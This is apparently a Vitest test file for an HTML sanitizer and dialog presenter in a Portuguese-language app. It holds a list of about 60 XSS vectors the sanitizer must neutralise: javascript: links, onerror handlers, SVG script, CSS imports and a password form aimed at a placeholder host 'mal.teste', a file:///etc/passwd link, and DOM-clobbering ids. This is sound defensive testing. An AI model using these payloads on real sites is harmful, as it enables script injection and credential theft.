// @vitest-environment jsdom
import { describe, expect, it } from 'vitest';
import { sanitiza } from './sanitiza';
import { criaApresentador } from './dialogos';
import { comoTexto } from './formatos';

// Expected strings are compared whole, so what the parser does to the markup counts too: the stray
// `</ol>` after a `<ul>` is ignored and the list is closed as `</ul>`. The class rows show an
// all-or-nothing rule: `lista-rolavel van-overlay` has one name outside CLASSES, so the whole
// attribute goes, and without it the later hook adds no `tabindex`.
describe('backend markup', () => {
  it.each([
    ['<b>ok</b><script>alert(1)</script>', '<b>ok</b>'],
    ['<a href="javascript:alert(1)">x</a>', '<a>x</a>'],
    ['linha<br>outra', 'linha<br>outra'],
    [
      '<p><strong>Regras</strong></p><ul><li><i>um</i></li><li><em>dois</em></li></ol>',
      '<p><strong>Regras</strong></p><ul><li><i>um</i></li><li><em>dois</em></li></ul>',
    ],
    ['<div style="position:fixed;inset:0;z-index:99999">capa</div>', '<div>capa</div>'],
    ['<p class="van-overlay">x</p>', '<p>x</p>'],
    ['<div class="lista-rolavel van-overlay">x</div>', '<div>x</div>'],
    ['<div class="lista-rolavel">x</div>', '<div class="lista-rolavel" tabindex="0">x</div>'],
  ])('%s is shown as %s', (entrada, saida) => {
    expect(sanitiza(entrada)).toBe(saida);
  });

  it('keeps links live but opening outside the client', () => {
    // `target` and `rel` are not on the allowed list; the hook that runs after attribute filtering
    // sets them, which is why they come after `href`, in this order. Swapping the two
    // `setAttribute` calls would break this comparison.
    expect(sanitiza('<a href="https://x.teste">x</a>')).toBe(
      '<a href="https://x.teste" target="_blank" rel="noopener noreferrer">x</a>',
    );
  });

  it('keeps the QR code picture, as SVG or as a picture inside the markup, and drops scripts inside it', () => {
    const qr = sanitiza(
      '<svg xmlns="http://www.w3.org/2000/svg" viewBox="0 0 4 4" shape-rendering="crispEdges"><path fill="#fff" d="M0 0h1v1H0z"/><path stroke="#000" d="M1 1h1"/><script>x()</script></svg>',
    );
    // HTML serialization writes an explicit `</path>` instead of `/>`, so the expected piece ends
    // at the opening tag's `>`.
    expect(qr).toContain('<path fill="#fff" d="M0 0h1v1H0z">');
    // DOMPurify looks attribute names up in lower case, hence `viewbox` on the list, while the
    // parsed SVG attribute keeps its capital B.
    expect(qr).toContain('viewBox="0 0 4 4"');
    expect(qr).not.toContain('script');
    const png = 'data:image/png;base64,iVBORw0KGgo=';
    // The address is kept because it names a listed raster type and carries base64 text. An SVG
    // picture in the same form would lose its `src`, and an `img` without one is removed.
    expect(sanitiza(`<img src="${png}" alt="QR">`)).toBe(`<img src="${png}" alt="QR">`);
  });

  it('text a user typed is shown as text, not markup', () => {
    const d = criaApresentador(sanitiza, () => {});
    // `comoTexto` must escape the typed name before it joins the message; afterwards the sanitizer
    // could not tell it from the app's own markup. The promise is not awaited because nothing here
    // closes the dialog.
    void d.alert('Cliente', `Nome: ${comoTexto('<img src=x onerror=alert(1)>Zé')}`);
    expect(d.fila[0].html).toBe('Nome: &lt;img src=x onerror=alert(1)&gt;Zé');
  });
});

/**
 * Markup that must not run, restyle the app, cover a dialog, take input, fetch anything or
 * shadow a global. Each vector is checked on the parsed result, not on its text.
 */
const VETORES = [
  '<script>alert(1)</script>',
  '<SCRIPT SRC=https://mal.teste/x.js></SCRIPT>',
  '<img src=x onerror=alert(1)>',
  '<img src="https://mal.teste/pixel.gif">',
  '<img srcset="https://mal.teste/a.png 1x">',
  '<img src="data:image/svg+xml;base64,PHN2Zz48L3N2Zz4=">',
  '<svg onload=alert(1)>',
  '<svg><script>alert(1)</script></svg>',
  '<svg><image href="https://mal.teste/a.png"/></svg>',
  '<svg><use href="https://mal.teste/s.svg#a"/></svg>',
  '<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>',
  '<svg><foreignObject><iframe src="https://mal.teste"></iframe></foreignObject></svg>',
  '<svg><path fill="url(https://mal.teste/p.svg#g)" d="M0 0"/></svg>',
  '<svg><style>@import "https://mal.teste/x.css";</style></svg>',
  '<svg><animate attributeName="href" to="javascript:alert(1)"/></svg>',
  '<svg><set attributeName="onmouseover" to="alert(1)"/></svg>',
  '<math><mi xlink:href="javascript:alert(1)">x</mi></math>',
  '<style>body{display:none}</style>texto',
  '<style>@import url(https://mal.teste/x.css)</style>',
  '<div style="position:fixed;inset:0;z-index:99999;background:red">capa</div>',
  '<p style="background:url(https://mal.teste/x.png)">x</p>',
  '<span style="behavior:url(x.htc)">x</span>',
  '<link rel="stylesheet" href="https://mal.teste/x.css">',
  '<meta http-equiv="refresh" content="0;url=https://mal.teste">',
  '<base href="https://mal.teste/">',
  '<iframe src="https://mal.teste"></iframe>',
  '<iframe srcdoc="<script>alert(1)</script>"></iframe>',
  '<object data="https://mal.teste/x.swf"></object>',
  '<embed src="https://mal.teste/x.swf">',
  '<video src="https://mal.teste/v.mp4" autoplay></video>',
  '<audio src="https://mal.teste/a.mp3" autoplay></audio>',
  '<video><source src="https://mal.teste/v.mp4"></video>',
  '<picture><source srcset="https://mal.teste/a.png"><img src="x"></picture>',
  '<table background="https://mal.teste/t.png"><tr><td>x</td></tr></table>',
  '<body background="https://mal.teste/b.png">x</body>',
  '<form action="https://mal.teste"><input name="senha" type="password"><button>OK</button></form>',
  '<input autofocus onfocus=alert(1)>',
  '<textarea>x</textarea><select><option>a</option></select>',
  '<button formaction="javascript:alert(1)">x</button>',
  '<a href="javascript:alert(1)">x</a>',
  '<a href="JaVaScRiPt:alert(1)">x</a>',
  '<a href="  javascript:alert(1)">x</a>',
  '<a href="java&#x09;script:alert(1)">x</a>',
  '<a href="data:text/html,<script>alert(1)</script>">x</a>',
  '<a href="vbscript:msgbox(1)">x</a>',
  '<a href="intent://x#Intent;end">x</a>',
  '<a href="file:///etc/passwd">x</a>',
  '<a href="https://ok.teste" onclick="alert(1)">x</a>',
  '<a href="https://ok.teste" target="_self">x</a>',
  '<div id="app">x</div>',
  '<img name="configuracao" src="data:image/png;base64,AA==">',
  '<div id="Capacitor"></div><div id="dataLayer"></div>',
  '<a name="location" href="https://ok.teste">x</a>',
  '<p id="cookie" name="document">x</p>',
  '<div onmouseover="alert(1)">x</div>',
  '<details open ontoggle=alert(1)>',
  '<marquee onstart=alert(1)>x</marquee>',
  '<noscript><p title="</noscript><img src=x onerror=alert(1)>">',
  '<template><img src=x onerror=alert(1)></template>',
  '<!--<img src=x onerror=alert(1)>-->',
  '<p>a<![CDATA[<img src=x onerror=alert(1)>]]></p>',
  '<html><head><style>*{color:red}</style></head><body><p>erro</p></body></html>',
  '<div class="fundo-dialogo">x</div>',
];

/**
 * Elements that may not survive in any form. The names are in capitals because `problemas`
 * upper-cases each tag first: SVG elements keep their own case in the DOM, so `foreignObject`
 * would otherwise slip past the lookup. `A`, `IMG` and `SVG` are absent because they may stay, and
 * are judged by their attributes.
 */
const PROIBIDAS = new Set([
  'SCRIPT',
  'STYLE',
  'LINK',
  'META',
  'BASE',
  'IFRAME',
  'FRAME',
  'OBJECT',
  'EMBED',
  'VIDEO',
  'AUDIO',
  'SOURCE',
  'PICTURE',
  'FORM',
  'INPUT',
  'BUTTON',
  'TEXTAREA',
  'SELECT',
  'OPTION',
  'IMAGE',
  'USE',
  'FOREIGNOBJECT',
  'ANIMATE',
  'SET',
  'TEMPLATE',
  'MATH',
  'DETAILS',
  'MARQUEE',
]);
/**
 * The names the vectors try to take over through `id` or `name`. A new vector of that kind needs
 * its name added here, or a surviving one goes unreported.
 */
const GLOBAIS = ['app', 'configuracao', 'Capacitor', 'dataLayer', 'location', 'cookie', 'document'];

/**
 * Parses the sanitized text again and collects a line for each finding, rather than a yes or no,
 * so a failing vector shows which element or attribute got through.
 */
function problemas(html: string): string[] {
  const raiz = document.createElement('div');
  raiz.innerHTML = html;
  const achados: string[] = [];
  // `querySelectorAll` does not enter the content of a `<template>`, so `TEMPLATE` itself has to
  // be a forbidden tag.
  for (const el of raiz.querySelectorAll('*')) {
    const etiqueta = el.tagName.toUpperCase();
    if (PROIBIDAS.has(etiqueta)) achados.push(`etiqueta ${etiqueta}`);
    for (const { name, value } of el.attributes) {
      if (name.startsWith('on')) achados.push(`tratador ${name}`);
      // `class` is reported whatever its value, although `sanitiza` keeps `lista-rolavel` and
      // `timer`. Vectors must therefore carry other classes, like `fundo-dialogo`.
      if (['style', 'class', 'srcset', 'background', 'action', 'formaction'].includes(name))
        achados.push(`atributo ${name}`);
      if (/url\s*\(/i.test(value)) achados.push(`url() em ${name}`);
      if (name === 'src' && !/^data:image\/(png|gif|jpe?g|webp);/.test(value))
        achados.push(`src ${value}`);
      // `endsWith` covers `xlink:href` as well as `href`. The pattern is anchored at the start, so
      // an address with leading spaces or without a scheme is reported too.
      if (name.endsWith('href') && !/^(https?:|mailto:|tel:|sms:|whatsapp:|tg:)/i.test(value))
        achados.push(`href ${value}`);
      if (name === 'target' && value !== '_blank') achados.push(`target ${value}`);
      // The comparison is exact: DOMPurify puts a prefix before ids and names, so
      // `user-content-app` passes where a bare `app` is reported.
      if ((name === 'id' || name === 'name') && GLOBAIS.includes(value))
        achados.push(`sombra ${value}`);
    }
  }
  return achados;
}

describe('hostile markup corpus', () => {
  it('holds enough vectors to mean something', () => {
    // A table test over an emptied list would register no cases and so fail nothing; this floor
    // makes a lost list visible.
    expect(VETORES.length).toBeGreaterThanOrEqual(50);
  });

  it.each(VETORES)('%s leaves nothing active behind', (vetor) => {
    const limpo = sanitiza(vetor);
    expect(problemas(limpo)).toEqual([]);
    // The result is stable: sanitizing it again changes nothing a second parse could revive.
    expect(sanitiza(limpo)).toBe(limpo);
  });

  it('an id or name keeps its element but can no longer reach the global of that name', () => {
    const raiz = document.createElement('div');
    raiz.innerHTML = sanitiza(
      '<div id="app">x</div><img name="configuracao" src="data:image/png;base64,AA==">',
    );
    // Lookup by id or name on `window` and `document` finds only elements inside the document, so
    // with a detached `div` the two checks below would pass without proving anything.
    document.body.append(raiz);
    try {
      expect(raiz.textContent).toBe('x');
      expect((window as unknown as Record<string, unknown>).app).toBeUndefined();
      expect((document as unknown as Record<string, unknown>).configuracao).toBeUndefined();
    } finally {
      // Runs even when an expectation fails, so the leftover elements cannot affect later tests on
      // the same page.
      raiz.remove();
    }
  });
});

describe('dialog presenter', () => {
  it('resolves each form with its answer and shows one dialog at a time, oldest first', async () => {
    const d = criaApresentador(sanitiza, () => {});
    // None of the three calls is awaited here: each promise settles only once its dialog is
    // answered, further down.
    const alerta = d.alert('A', 'um');
    const confirma = d.confirm('B', 'dois', 'Fechar', 'Sair');
    let tocado = '';
    const custom = d.custom('C', 'três', [
      { rotulo: 'WhatsApp', acao: () => (tocado = 'w') },
      { rotulo: 'Sair' },
    ]);
    expect(d.fila.map((x) => x.titulo)).toEqual(['A', 'B', 'C']);
    // All three are picked up before the first answer, because answered dialogs leave the queue,
    // which is empty at the end.
    const [a, b, c] = d.fila;
    // The `tipo` checks narrow the type for TypeScript. A dialog of the wrong kind would go
    // unanswered and its await below would time out, so a mismatch cannot pass unnoticed.
    if (a.tipo === 'alert') a.fecha();
    if (b.tipo === 'confirm') b.responde(true);
    if (c.tipo === 'custom') c.toca(0);
    await expect(alerta).resolves.toBeUndefined();
    await expect(confirma).resolves.toBe(true);
    await custom;
    expect(tocado).toBe('w');
    expect(d.fila).toHaveLength(0);
  });
});
